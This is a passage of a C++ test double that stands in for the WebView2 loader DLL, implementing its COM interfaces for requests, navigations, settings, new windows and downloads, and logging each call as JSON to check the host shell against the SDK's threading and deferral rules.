// A stand-in for the web view's loader DLL, for tests only (never shipped). It implements the
// environment, controller and web view interfaces of the SDK header as strictly as the SDK
// reference documents them (runtime_rules.h: thread, apartment, reference counts; below, each
// rule where it applies), records every request of the shell as one JSON line in the file
// named by STAND_IN_LOG (recording.h), and plays a fixed scenario on the main web view once it
// has navigated: "ipc" requests, posted messages from the shown document, from a foreign
// document and from a frame, navigations of the page and of a frame, then it closes every
// window. STAND_IN_SCENARIO asks for other scenarios (scenarios.h).
#include <shlobj.h>
#include <shlwapi.h>

#include <algorithm>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <cwchar>
#include <cwctype>
#include <functional>
#include <map>
#include <memory>
#include <optional>
#include <string>
#include <utility>
#include <vector>

#include "generated_body_stream.h"
#include "platform/win32/com_text.h"
#include "platform/win32/wide_text.h"
#include "recording.h"
#include "runtime_rules.h"
#include "scenarios.h"
#include "support/glob.h"
#include "unimplemented_interfaces.h"

using stand_in::check_thread;
using stand_in::Fields;
using stand_in::json_text;
using stand_in::record;
using stand_in::scenario_active;
using tarmel::platform::win32::co_string;
using tarmel::platform::win32::ComPtr;
using tarmel::platform::win32::to_utf8;
using tarmel::platform::win32::to_wide;

namespace {

// ---- recording ------------------------------------------------------------------------------

std::string w(LPCWSTR text) { return text ? to_utf8(text) : std::string(); }

// ---- COM basics ------------------------------------------------------------------------------

template <typename Base, typename Interface>
using Com = stand_in::RuntimeObject<Interface, Base>;

template <typename T, typename... Args>
ComPtr<T> make(Args&&... args) {
  // The new object's one reference, taken over as it is (MinGW's ComPtr::Attach would add one).
  ComPtr<T> object;
  *object.GetAddressOf() = new T(std::forward<Args>(args)...);
  return object;
}

// Runs `step` on the loop thread after `milliseconds`, as the runtime calls its completion and
// event handlers: on the thread of the web view, from its message loop, after the call that
// started the work has returned (SDK threading model), never inside that call.
// The threading model also forbids running a message loop inside a handler (re-entrancy: a
// modal loop such as a message box or a window move started from a handler). A step that comes
// due while another step's handler still runs is recorded as that violation.
void later(UINT milliseconds, std::function<void()> step) {
  static std::map<UINT_PTR, std::function<void()>> steps;
  static int running = 0;
  UINT_PTR id = SetTimer(nullptr, 0, milliseconds, [](HWND, UINT, UINT_PTR timer, DWORD) {
    KillTimer(nullptr, timer);
    auto found = steps.find(timer);
    if (found == steps.end()) return;
    auto run = std::move(found->second);
    steps.erase(found);
    if (running > 0)
      record("violation", {{"rule", json_text("message loop run inside a web view handler")},
                           {"call", json_text("later")},
                           {"result", json_text("")}});
    ++running;
    run();
    --running;
  });
  steps[id] = std::move(step);
}

// ---- requests and responses ------------------------------------------------------------------

using HeaderList = std::vector<std::pair<std::wstring, std::wstring>>;

class HeadersIterator final : public Com<UnimplementedICoreWebView2HttpHeadersCollectionIterator,
                                         ICoreWebView2HttpHeadersCollectionIterator> {
 public:
  explicit HeadersIterator(HeaderList headers) : headers_(std::move(headers)) {}
  HRESULT STDMETHODCALLTYPE GetCurrentHeader(LPWSTR* name, LPWSTR* value) override {
    if (at_ >= headers_.size()) return E_INVALIDARG;
    *name = co_string(headers_[at_].first);
    *value = co_string(headers_[at_].second);
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_HasCurrentHeader(BOOL* has) override {
    *has = at_ < headers_.size();
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE MoveNext(BOOL* has_next) override {
    if (at_ < headers_.size()) ++at_;
    *has_next = at_ < headers_.size();
    return S_OK;
  }

 private:
  HeaderList headers_;
  std::size_t at_ = 0;
};

class RequestHeaders final
    : public Com<UnimplementedICoreWebView2HttpRequestHeaders, ICoreWebView2HttpRequestHeaders> {
 public:
  explicit RequestHeaders(HeaderList headers) : headers_(std::move(headers)) {}
  HRESULT STDMETHODCALLTYPE GetIterator(ICoreWebView2HttpHeadersCollectionIterator** out) override {
    *out = make<HeadersIterator>(headers_).Detach();
    return S_OK;
  }

 private:
  HeaderList headers_;
};

class Request final
    : public Com<UnimplementedICoreWebView2WebResourceRequest, ICoreWebView2WebResourceRequest> {
 public:
  Request(std::wstring method, std::wstring uri, HeaderList headers, std::string body)
      : method_(std::move(method)),
        uri_(std::move(uri)),
        headers_(std::move(headers)),
        body_(std::move(body)) {}
  // A request whose body is `content`, as the runtime hands it over: it may be no stream at all
  // (get_Content gives null for a request it has no body stream for).
  Request(std::wstring method, std::wstring uri, HeaderList headers, ComPtr<IStream> content)
      : method_(std::move(method)),
        uri_(std::move(uri)),
        headers_(std::move(headers)),
        content_(std::move(content)),
        has_content_stream_(true) {}
  const std::wstring& uri() const { return uri_; }
  const HeaderList& headers() const { return headers_; }
  HRESULT STDMETHODCALLTYPE get_Uri(LPWSTR* uri) override {
    *uri = co_string(uri_);
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_Method(LPWSTR* method) override {
    *method = co_string(method_);
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_Content(IStream** content) override {
    if (has_content_stream_) {
      *content = nullptr;
      return content_ ? content_.CopyTo(content) : S_OK;
    }
    *content = SHCreateMemStream(reinterpret_cast<const BYTE*>(body_.data()),
                                 static_cast<UINT>(body_.size()));
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_Headers(ICoreWebView2HttpRequestHeaders** headers) override {
    *headers = make<RequestHeaders>(headers_).Detach();
    return S_OK;
  }

 private:
  std::wstring method_, uri_;
  HeaderList headers_;
  std::string body_;
  ComPtr<IStream> content_;
  bool has_content_stream_ = false;
};

class Response final
    : public Com<UnimplementedICoreWebView2WebResourceResponse, ICoreWebView2WebResourceResponse> {
 public:
  Response(IStream* content, int status, std::wstring reason, std::wstring headers)
      : content_(content),
        status_(status),
        reason_(std::move(reason)),
        headers_(std::move(headers)) {}
  // The response as one JSON object: status, reason, header block, body text.
  std::string describe() const {
    std::string body;
    if (content_) {
      LARGE_INTEGER start{};
      content_->Seek(start, STREAM_SEEK_SET, nullptr);
      char buffer[4096];
      ULONG read = 0;
      while (SUCCEEDED(content_->Read(buffer, sizeof buffer, &read)) && read > 0)
        body.append(buffer, read);
    }
    return "{\"status\":" + std::to_string(status_) + ",\"reason\":" + json_text(to_utf8(reason_)) +
           ",\"headers\":" + json_text(to_utf8(headers_)) + ",\"body\":" + json_text(body) + "}";
  }

 private:
  ComPtr<IStream> content_;
  int status_;
  std::wstring reason_, headers_;
};

// ICoreWebView2Deferral::Complete "completes the associated deferred event. Complete should only
// be run once for each deferral taken." A second Complete is recorded as a violation; what the
// runtime answers to it is not documented: the stand-in answers ERROR_INVALID_STATE.
class Deferral final : public Com<UnimplementedICoreWebView2Deferral, ICoreWebView2Deferral> {
 public:
  explicit Deferral(std::function<void()> on_complete) : on_complete_(std::move(on_complete)) {}
  HRESULT STDMETHODCALLTYPE Complete() override {
    STAND_IN_CHECK_THREAD();
    if (completed_) {
      record("violation", {{"rule", json_text("deferral completed twice")},
                           {"call", json_text("Complete")},
                           {"result", json_text("0x8007139f")}});
      return HRESULT_FROM_WIN32(ERROR_INVALID_STATE);
    }
    completed_ = true;
    if (on_complete_) std::exchange(on_complete_, nullptr)();
    return S_OK;
  }

 private:
  std::function<void()> on_complete_;
  bool completed_ = false;
};

// Set by the scenario "unanswerable-requests": the next GetDeferral of a WebResourceRequested
// event fails, and the next CreateWebResourceResponse calls fail (E_OUTOFMEMORY).
bool refuse_next_deferral = false;
int failing_response_creations = 0;

// The runtime's source kinds of a request (ICoreWebView2WebResourceRequestedEventArgs2, the
// same runtime as ICoreWebView2_22): a document (page or frame), a shared or a service worker.
class ResourceRequestedArgs final
    : public Com<UnimplementedICoreWebView2WebResourceRequestedEventArgs2,
                 ICoreWebView2WebResourceRequestedEventArgs2> {
 public:
  ResourceRequestedArgs(ComPtr<Request> request,
                        COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS kind, bool with_kind)
      : request_(std::move(request)), kind_(kind), with_kind_(with_kind) {}
  HRESULT STDMETHODCALLTYPE
  get_RequestedSourceKind(COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS* kind) override {
    *kind = kind_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_Request(ICoreWebView2WebResourceRequest** request) override {
    return request_.CopyTo(request);
  }
  HRESULT STDMETHODCALLTYPE put_Response(ICoreWebView2WebResourceResponse* response) override {
    response_ = static_cast<Response*>(response);
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE GetDeferral(ICoreWebView2Deferral** deferral) override {
    // GetDeferral gives an HRESULT like every call; the reference names no failure of its own.
    // The scenario "unanswerable-requests" refuses one (E_FAIL) where it asks to.
    if (std::exchange(refuse_next_deferral, false)) {
      *deferral = nullptr;
      record("deferral_refused", {{"uri", json_text(to_utf8(request_->uri()))}});
      return E_FAIL;
    }
    // Holds the arguments until the shell completes, as the runtime does.
    ComPtr<ResourceRequestedArgs> self(this);
    *deferral = make<Deferral>([self]() { self->answered(); }).Detach();
    deferred_ = true;
    return S_OK;
  }
  // After the handler ran: without a deferral the answer is due now.
  void handler_returned() {
    if (!deferred_) answered();
  }

 protected:
  bool answers(REFIID iid) const override {
    return iid == __uuidof(IUnknown) ||
           iid == __uuidof(ICoreWebView2WebResourceRequestedEventArgs) ||
           (with_kind_ && iid == __uuidof(ICoreWebView2WebResourceRequestedEventArgs2));
  }

 private:
  // "If this object [Response] is set, the web resource request is completed with the
  // specified response"; without one the request goes on as if no handler had seen it, to the
  // network. A name below .localhost resolves to this machine: such a request would reach
  // whatever listens there, which is recorded as a violation.
  void answered() {
    record("resource_response", {{"response", response_ ? response_->describe() : "null"}});
    if (response_) return;
    const std::wstring& uri = request_->uri();
    const auto host_start = uri.find(L"://");
    const std::wstring host =
        host_start == std::wstring::npos
            ? std::wstring()
            : uri.substr(host_start + 3,
                         uri.find_first_of(L"/:?#", host_start + 3) - (host_start + 3));
    const std::wstring loopback = L".localhost";
    if (host.size() > loopback.size() &&
        host.compare(host.size() - loopback.size(), loopback.size(), loopback) == 0)
      record("violation",
             {{"rule", json_text("an intercepted request to this machine was left without a "
                                 "response and went on to the network")},
              {"call", json_text("put_Response")},
              {"uri", json_text(to_utf8(uri))}});
  }
  ComPtr<Request> request_;
  COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS kind_;
  bool with_kind_;
  ComPtr<Response> response_;
  bool deferred_ = false;
};

class MessageArgs final : public Com<UnimplementedICoreWebView2WebMessageReceivedEventArgs,
                                     ICoreWebView2WebMessageReceivedEventArgs> {
 public:
  MessageArgs(std::wstring source, std::wstring message)
      : source_(std::move(source)), message_(std::move(message)) {}
  HRESULT STDMETHODCALLTYPE get_Source(LPWSTR* source) override {
    *source = co_string(source_);
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE TryGetWebMessageAsString(LPWSTR* message) override {
    *message = co_string(message_);
    return S_OK;
  }

 private:
  std::wstring source_, message_;
};

class ContentLoadingArgs final : public Com<UnimplementedICoreWebView2ContentLoadingEventArgs,
                                            ICoreWebView2ContentLoadingEventArgs> {
 public:
  explicit ContentLoadingArgs(bool error_page = false) : error_page_(error_page) {}
  HRESULT STDMETHODCALLTYPE get_IsErrorPage(BOOL* error_page) override {
    *error_page = error_page_ ? TRUE : FALSE;
    return S_OK;
  }

 private:
  bool error_page_;
};

class NavigationArgs final : public Com<UnimplementedICoreWebView2NavigationStartingEventArgs,
                                        ICoreWebView2NavigationStartingEventArgs> {
 public:
  explicit NavigationArgs(std::wstring uri, UINT64 id = 0, bool user_initiated = false)
      : uri_(std::move(uri)), id_(id), user_initiated_(user_initiated) {}
  HRESULT STDMETHODCALLTYPE get_Uri(LPWSTR* uri) override {
    *uri = co_string(uri_);
    return S_OK;
  }
  // "The ID of the navigation", the same in NavigationCompleted; given where the stand-in
  // completes the navigation.
  HRESULT STDMETHODCALLTYPE get_NavigationId(UINT64* id) override {
    if (id_ == 0) return E_NOTIMPL;
    *id = id_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_IsUserInitiated(BOOL* value) override {
    *value = user_initiated_ ? TRUE : FALSE;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE put_Cancel(BOOL cancel) override {
    cancel_ = cancel;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_Cancel(BOOL* cancel) override {
    *cancel = cancel_;
    return S_OK;
  }
  bool cancelled() const { return cancel_; }

 private:
  std::wstring uri_;
  UINT64 id_;
  bool user_initiated_;
  BOOL cancel_ = FALSE;
};

// ---- settings, web view, controller ----------------------------------------------------------

// The settings of one web view. Every put is recorded with the value the shell gave.
class Settings final : public Com<UnimplementedICoreWebView2Settings6, ICoreWebView2Settings6> {
 public:
  explicit Settings(int view) : view_(view) {}
  HRESULT STDMETHODCALLTYPE put_UserAgent(LPCWSTR user_agent) override {
    STAND_IN_CHECK_THREAD();
    record("user_agent", {{"view", std::to_string(view_)}, {"value", json_text(w(user_agent))}});
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE put_IsScriptEnabled(BOOL value) override {
    return put("IsScriptEnabled", value);
  }
  HRESULT STDMETHODCALLTYPE put_IsWebMessageEnabled(BOOL value) override {
    return put("IsWebMessageEnabled", value);
  }
  HRESULT STDMETHODCALLTYPE put_AreDefaultScriptDialogsEnabled(BOOL value) override {
    return put("AreDefaultScriptDialogsEnabled", value);
  }
  HRESULT STDMETHODCALLTYPE put_IsStatusBarEnabled(BOOL value) override {
    return put("IsStatusBarEnabled", value);
  }
  // "AreDevToolsEnabled: whether the user is able to use the context menu or keyboard shortcuts
  // to open the DevTools window"; TRUE by default.
  HRESULT STDMETHODCALLTYPE put_AreDevToolsEnabled(BOOL value) override {
    return put("AreDevToolsEnabled", value);
  }
  HRESULT STDMETHODCALLTYPE get_AreDevToolsEnabled(BOOL* value) override {
    STAND_IN_CHECK_THREAD();
    *value = dev_tools_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE put_AreDefaultContextMenusEnabled(BOOL value) override {
    return put("AreDefaultContextMenusEnabled", value);
  }
  HRESULT STDMETHODCALLTYPE put_AreHostObjectsAllowed(BOOL value) override {
    return put("AreHostObjectsAllowed", value);
  }
  HRESULT STDMETHODCALLTYPE put_IsZoomControlEnabled(BOOL value) override {
    return put("IsZoomControlEnabled", value);
  }
  HRESULT STDMETHODCALLTYPE put_IsBuiltInErrorPageEnabled(BOOL value) override {
    return put("IsBuiltInErrorPageEnabled", value);
  }
  // "IsGeneralAutofillEnabled controls whether autofill for information like names, street and
  // email addresses, phone numbers, and arbitrary input is enabled. [...] When
  // IsGeneralAutofillEnabled is false, no suggestions appear, and no new information is saved."
  // "The default value is `TRUE`."
  HRESULT STDMETHODCALLTYPE put_IsGeneralAutofillEnabled(BOOL value) override {
    return put("IsGeneralAutofillEnabled", value);
  }
  // "IsPasswordAutosaveEnabled [...] The default value is `FALSE`."
  HRESULT STDMETHODCALLTYPE put_IsPasswordAutosaveEnabled(BOOL value) override {
    return put("IsPasswordAutosaveEnabled", value);
  }
  // "The `IsSwipeNavigationEnabled` property enables or disables the ability of the end user to
  // use swiping gesture on touch input enabled devices to navigate in WebView2. It defaults to
  // `TRUE`."
  HRESULT STDMETHODCALLTYPE put_IsSwipeNavigationEnabled(BOOL value) override {
    return put("IsSwipeNavigationEnabled", value);
  }
  // "When this setting is set to FALSE, it disables all accelerator keys that access features
  // specific to a web browser, including but not limited to: Ctrl-F and F3 for Find on Page,
  // ... Ctrl-R and F5 for Reload, ... Special keys for browser functions, such as Back,
  // Forward, and Search"; "The default value for AreBrowserAcceleratorKeysEnabled is TRUE."
  HRESULT STDMETHODCALLTYPE put_AreBrowserAcceleratorKeysEnabled(BOOL value) override {
    return put("AreBrowserAcceleratorKeysEnabled", value);
  }
  HRESULT STDMETHODCALLTYPE get_AreBrowserAcceleratorKeysEnabled(BOOL* value) override {
    STAND_IN_CHECK_THREAD();
    *value = browser_keys_;
    return S_OK;
  }

 public:
  bool built_in_error_page() const { return built_in_error_page_; }
  bool browser_keys() const { return browser_keys_; }
  bool zoom_control() const { return zoom_control_; }

 protected:
  bool answers(REFIID iid) const override {
    return iid == __uuidof(IUnknown) || iid == __uuidof(ICoreWebView2Settings) ||
           iid == __uuidof(ICoreWebView2Settings2) || iid == __uuidof(ICoreWebView2Settings3) ||
           iid == __uuidof(ICoreWebView2Settings4) || iid == __uuidof(ICoreWebView2Settings5) ||
           iid == __uuidof(ICoreWebView2Settings6);
  }

 private:
  HRESULT put(const char* name, BOOL value) {
    STAND_IN_CHECK_THREAD();
    if (std::string(name) == "AreDevToolsEnabled") dev_tools_ = value;
    if (std::string(name) == "IsBuiltInErrorPageEnabled") built_in_error_page_ = value;
    if (std::string(name) == "IsZoomControlEnabled") zoom_control_ = value;
    if (std::string(name) == "AreBrowserAcceleratorKeysEnabled") browser_keys_ = value;
    record("setting", {{"view", std::to_string(view_)},
                       {"name", json_text(name)},
                       {"value", value ? "true" : "false"}});
    return S_OK;
  }
  int view_;
  BOOL dev_tools_ = TRUE;
  BOOL built_in_error_page_ = TRUE;  // the runtime's default
  BOOL zoom_control_ = TRUE;         // the runtime's default
  BOOL browser_keys_ = TRUE;         // the runtime's default
};

// ICoreWebView2ProcessFailedEventArgs2 (the pinned runtime has it): the reason, the exit code
// and a description of the failed process. FrameInfosForFailedProcess "is only available when
// ProcessFailedKind is COREWEBVIEW2_PROCESS_FAILED_KIND_FRAME_RENDER_PROCESS_EXITED; frameInfos
// will be nullptr for all other process failure kinds": the stand-in raises none of that kind.
class ProcessFailedArgs final : public Com<UnimplementedICoreWebView2ProcessFailedEventArgs2,
                                           ICoreWebView2ProcessFailedEventArgs2> {
 public:
  ProcessFailedArgs(COREWEBVIEW2_PROCESS_FAILED_KIND kind,
                    COREWEBVIEW2_PROCESS_FAILED_REASON reason, int exit_code)
      : kind_(kind), reason_(reason), exit_code_(exit_code) {}
  HRESULT STDMETHODCALLTYPE get_ProcessFailedKind(COREWEBVIEW2_PROCESS_FAILED_KIND* kind) override {
    STAND_IN_CHECK_THREAD();
    *kind = kind_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_Reason(COREWEBVIEW2_PROCESS_FAILED_REASON* reason) override {
    STAND_IN_CHECK_THREAD();
    *reason = reason_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_ExitCode(int* exit_code) override {
    STAND_IN_CHECK_THREAD();
    *exit_code = exit_code_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_ProcessDescription(LPWSTR* description) override {
    STAND_IN_CHECK_THREAD();
    *description = co_string(L"");
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE
  get_FrameInfosForFailedProcess(ICoreWebView2FrameInfoCollection** frames) override {
    STAND_IN_CHECK_THREAD();
    *frames = nullptr;
    return S_OK;
  }

 protected:
  bool answers(REFIID iid) const override {
    return iid == __uuidof(IUnknown) || iid == __uuidof(ICoreWebView2ProcessFailedEventArgs) ||
           iid == __uuidof(ICoreWebView2ProcessFailedEventArgs2);
  }

 private:
  COREWEBVIEW2_PROCESS_FAILED_KIND kind_;
  COREWEBVIEW2_PROCESS_FAILED_REASON reason_;
  int exit_code_;
};

// How a navigation ends unsuccessfully, as the reference describes each case:
// - IsSuccess "FALSE for a navigation that ended up in an error page (failures due to no
//   network, DNS lookup failure, HTTP server responds with 4xx), but may also be FALSE for
//   additional scenarios such as window.stop() run on navigated page";
// - HttpStatusCode "will be 0 ... [when] the navigation failed before a response was received.
//   For instance, if the hostname was not found, or if there was a network error";
// - window.stop(): "HttpStatusCode may contain a success code like 200, but IsSuccess will be
//   FALSE and WebErrorStatus will be COREWEBVIEW2_WEB_ERROR_STATUS_CONNECTION_ABORTED";
// - VALID_AUTHENTICATION_CREDENTIALS_REQUIRED: "user is prompted with a login, waiting on user
//   action ... HTTP response status code in this case is 401"; the proxy's: "... is 407".
struct FailedNavigation {
  COREWEBVIEW2_WEB_ERROR_STATUS status = COREWEBVIEW2_WEB_ERROR_STATUS_UNKNOWN;
  int http_status = 0;
  // The server's answer commits as the document (its own error page, the stopped page, the
  // page under the login prompt); otherwise only the runtime's own error page can.
  bool server_document = false;
  // The answer is a download: the navigation ends, unsuccessfully and before DownloadStarting,
  // and commits nothing (the runtime's issue threads, not its reference, say so).
  bool becomes_download = false;
};

class NavigationCompletedArgs final
    : public Com<UnimplementedICoreWebView2NavigationCompletedEventArgs2,
                 ICoreWebView2NavigationCompletedEventArgs2> {
 public:
  NavigationCompletedArgs(UINT64 id, std::optional<FailedNavigation> failure)
      : id_(id), failure_(failure) {}
  HRESULT STDMETHODCALLTYPE get_IsSuccess(BOOL* success) override {
    STAND_IN_CHECK_THREAD();
    *success = failure_ ? FALSE : TRUE;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_WebErrorStatus(COREWEBVIEW2_WEB_ERROR_STATUS* status) override {
    STAND_IN_CHECK_THREAD();
    *status = failure_ ? failure_->status : COREWEBVIEW2_WEB_ERROR_STATUS_UNKNOWN;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_NavigationId(UINT64* id) override {
    STAND_IN_CHECK_THREAD();
    *id = id_;
    return S_OK;
  }
  // A successful navigation of the stand-in's pages is answered 200.
  HRESULT STDMETHODCALLTYPE get_HttpStatusCode(int* value) override {
    STAND_IN_CHECK_THREAD();
    *value = failure_ ? failure_->http_status : 200;
    return S_OK;
  }

 protected:
  bool answers(REFIID iid) const override {
    return iid == __uuidof(IUnknown) ||
           iid == __uuidof(ICoreWebView2NavigationCompletedEventArgs) ||
           iid == __uuidof(ICoreWebView2NavigationCompletedEventArgs2);
  }

 private:
  UINT64 id_;
  std::optional<FailedNavigation> failure_;
};

// What a page asks for when it opens a window: the address, whether a user gesture opened it,
// the window's name and features (window.open's third argument) and the frame it came from.
struct NewWindowRequest {
  std::wstring uri;
  bool user_initiated = false;
  std::wstring name;
  bool has_position = false, has_size = false;
  UINT32 left = 0, top = 0, width = 0, height = 0;
  std::wstring frame_source;  // the document of the frame that asked; empty: the shown page
  std::wstring frame_name;
};

// ICoreWebView2WindowFeatures: "the window features specified by the window.open call"; a
// position or size the page did not give is reported as absent (HasPosition, HasSize FALSE).
class WindowFeatures final
    : public Com<UnimplementedICoreWebView2WindowFeatures, ICoreWebView2WindowFeatures> {
 public:
  explicit WindowFeatures(const NewWindowRequest& request) : request_(request) {}
  HRESULT STDMETHODCALLTYPE get_HasPosition(BOOL* value) override {
    return give(value, request_.has_position);
  }
  HRESULT STDMETHODCALLTYPE get_HasSize(BOOL* value) override {
    return give(value, request_.has_size);
  }
  HRESULT STDMETHODCALLTYPE get_Left(UINT32* value) override { return give(value, request_.left); }
  HRESULT STDMETHODCALLTYPE get_Top(UINT32* value) override { return give(value, request_.top); }
  HRESULT STDMETHODCALLTYPE get_Width(UINT32* value) override {
    return give(value, request_.width);
  }
  HRESULT STDMETHODCALLTYPE get_Height(UINT32* value) override {
    return give(value, request_.height);
  }
  HRESULT STDMETHODCALLTYPE get_ShouldDisplayMenuBar(BOOL* value) override {
    return give(value, TRUE);
  }
  HRESULT STDMETHODCALLTYPE get_ShouldDisplayStatus(BOOL* value) override {
    return give(value, TRUE);
  }
  HRESULT STDMETHODCALLTYPE get_ShouldDisplayToolbar(BOOL* value) override {
    return give(value, TRUE);
  }
  HRESULT STDMETHODCALLTYPE get_ShouldDisplayScrollBars(BOOL* value) override {
    return give(value, TRUE);
  }

 private:
  template <typename T, typename V>
  static HRESULT give(T* out, V value) {
    STAND_IN_CHECK_THREAD();
    if (!out) return E_POINTER;
    *out = static_cast<T>(value);
    return S_OK;
  }
  NewWindowRequest request_;
};

// ICoreWebView2FrameInfo of the frame a new-window request came from
// (ICoreWebView2NewWindowRequestedEventArgs3::OriginalSourceFrameInfo).
class FrameInfo final : public Com<UnimplementedICoreWebView2FrameInfo, ICoreWebView2FrameInfo> {
 public:
  FrameInfo(std::wstring name, std::wstring source)
      : name_(std::move(name)), source_(std::move(source)) {}
  HRESULT STDMETHODCALLTYPE get_Name(LPWSTR* name) override {
    STAND_IN_CHECK_THREAD();
    *name = co_string(name_);
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_Source(LPWSTR* source) override {
    STAND_IN_CHECK_THREAD();
    *source = co_string(source_);
    return S_OK;
  }

 private:
  std::wstring name_, source_;
};

// A handler list of one event: add_ returns a token, remove_ forgets the handler.
template <typename Handler>
class Handlers {
 public:
  HRESULT add(Handler* handler, EventRegistrationToken* token) {
    if (!handler || !token) return E_INVALIDARG;
    token->value = ++last_;
    list_.emplace_back(token->value, ComPtr<Handler>(handler));
    return S_OK;
  }
  HRESULT remove(EventRegistrationToken token) {
    std::erase_if(list_, [&](const auto& entry) { return entry.first == token.value; });
    return S_OK;
  }
  // A copy: a handler may remove itself while the event is raised.
  std::vector<ComPtr<Handler>> current() const {
    std::vector<ComPtr<Handler>> out;
    for (const auto& entry : list_) out.push_back(entry.second);
    return out;
  }
  void clear() { list_.clear(); }

 private:
  INT64 last_ = 0;
  std::vector<std::pair<INT64, ComPtr<Handler>>> list_;
};

// ---- downloads ------------------------------------------------------------------------------

// What the page downloads: the address, the server's Content-Disposition and type, and whether
// the transfer breaks off.
struct DownloadRequest {
  std::wstring uri;
  std::wstring content_disposition;
  std::wstring mime_type;
  bool fails = false;
  bool resumes = false;  // interrupted once, then resumed by the runtime itself
  std::string content;   // what the server sends
};

// How long an interrupted download that resumes by itself stays interrupted.
constexpr UINT RESUMES_AFTER_MS = 1500;

// How many downloads of this process have completed.
int completed_downloads = 0;

// What the stand-in writes as a downloaded file's content unless a scenario names another.
constexpr char DOWNLOADED_CONTENT[] = "Tarmel stand-in download\r\n";

// ICoreWebView2DownloadOperation. The runtime documents: StateChanged "runs when the state of the
// download changes" (IN_PROGRESS, then COMPLETED, or INTERRUPTED with an InterruptReason);
// ResultFilePath is "the absolute path to the download file, including file name". An
// interruption need not be the end: "Downloads with the following interrupt reasons may
// automatically resume without you calling any methods: ..._SERVER_NO_RANGE,
// ..._FILE_HASH_MISMATCH, ..._FILE_TOO_SHORT", and "Once resumed, a download is in the
// COREWEBVIEW2_DOWNLOAD_STATE_IN_PROGRESS state": a download that resumes is interrupted with
// FILE_HASH_MISMATCH (CanResume TRUE), goes back to IN_PROGRESS by itself and completes.
class DownloadOperation final
    : public Com<UnimplementedICoreWebView2DownloadOperation, ICoreWebView2DownloadOperation> {
 public:
  DownloadOperation(int view, DownloadRequest request, std::wstring path)
      : view_(view), request_(std::move(request)), path_(std::move(path)) {}
  HRESULT STDMETHODCALLTYPE add_StateChanged(ICoreWebView2StateChangedEventHandler* handler,
                                             EventRegistrationToken* token) override {
    STAND_IN_CHECK_THREAD();
    return state_handlers_.add(handler, token);
  }
  HRESULT STDMETHODCALLTYPE remove_StateChanged(EventRegistrationToken token) override {
    STAND_IN_CHECK_THREAD();
    return state_handlers_.remove(token);
  }
  HRESULT STDMETHODCALLTYPE add_BytesReceivedChanged(ICoreWebView2BytesReceivedChangedEventHandler*,
                                                     EventRegistrationToken* token) override {
    STAND_IN_CHECK_THREAD();
    token->value = 1;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE remove_BytesReceivedChanged(EventRegistrationToken) override {
    STAND_IN_CHECK_THREAD();
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_Uri(LPWSTR* uri) override { return give(request_.uri, uri); }
  HRESULT STDMETHODCALLTYPE get_ContentDisposition(LPWSTR* value) override {
    return give(request_.content_disposition, value);
  }
  HRESULT STDMETHODCALLTYPE get_MimeType(LPWSTR* value) override {
    return give(request_.mime_type, value);
  }
  HRESULT STDMETHODCALLTYPE get_TotalBytesToReceive(INT64* total) override {
    STAND_IN_CHECK_THREAD();
    *total = static_cast<INT64>(request_.content.size());
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_BytesReceived(INT64* received) override {
    STAND_IN_CHECK_THREAD();
    *received = state_ == COREWEBVIEW2_DOWNLOAD_STATE_COMPLETED
                    ? static_cast<INT64>(request_.content.size())
                    : 0;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_ResultFilePath(LPWSTR* path) override { return give(path_, path); }
  HRESULT STDMETHODCALLTYPE get_State(COREWEBVIEW2_DOWNLOAD_STATE* state) override {
    STAND_IN_CHECK_THREAD();
    *state = state_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE
  get_InterruptReason(COREWEBVIEW2_DOWNLOAD_INTERRUPT_REASON* reason) override {
    STAND_IN_CHECK_THREAD();
    *reason = reason_;
    return S_OK;
  }
  // Cancel: "Cancels the download. If canceled, the default download dialog shows that the
  // download was canceled"; the state becomes INTERRUPTED (USER_CANCELED).
  HRESULT STDMETHODCALLTYPE Cancel() override {
    STAND_IN_CHECK_THREAD();
    if (state_ != COREWEBVIEW2_DOWNLOAD_STATE_IN_PROGRESS) return S_OK;
    finish(COREWEBVIEW2_DOWNLOAD_STATE_INTERRUPTED,
           COREWEBVIEW2_DOWNLOAD_INTERRUPT_REASON_USER_CANCELED);
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_CanResume(BOOL* can_resume) override {
    STAND_IN_CHECK_THREAD();
    *can_resume = state_ == COREWEBVIEW2_DOWNLOAD_STATE_INTERRUPTED && request_.resumes;
    return S_OK;
  }
  void set_path(std::wstring path) { path_ = std::move(path); }
  const std::wstring& path() const { return path_; }

  // The transfer, after the DownloadStarting event was decided: the file is written at the
  // result path (its folder created where missing, an existing file overwritten, as the runtime
  // documents), then the state changes, from the message loop.
  void transfer() {
    ComPtr<DownloadOperation> self(this);
    later(20, [self]() {
      if (self->state_ != COREWEBVIEW2_DOWNLOAD_STATE_IN_PROGRESS) return;
      if (self->request_.resumes && !self->resumed_) {
        self->resumed_ = true;
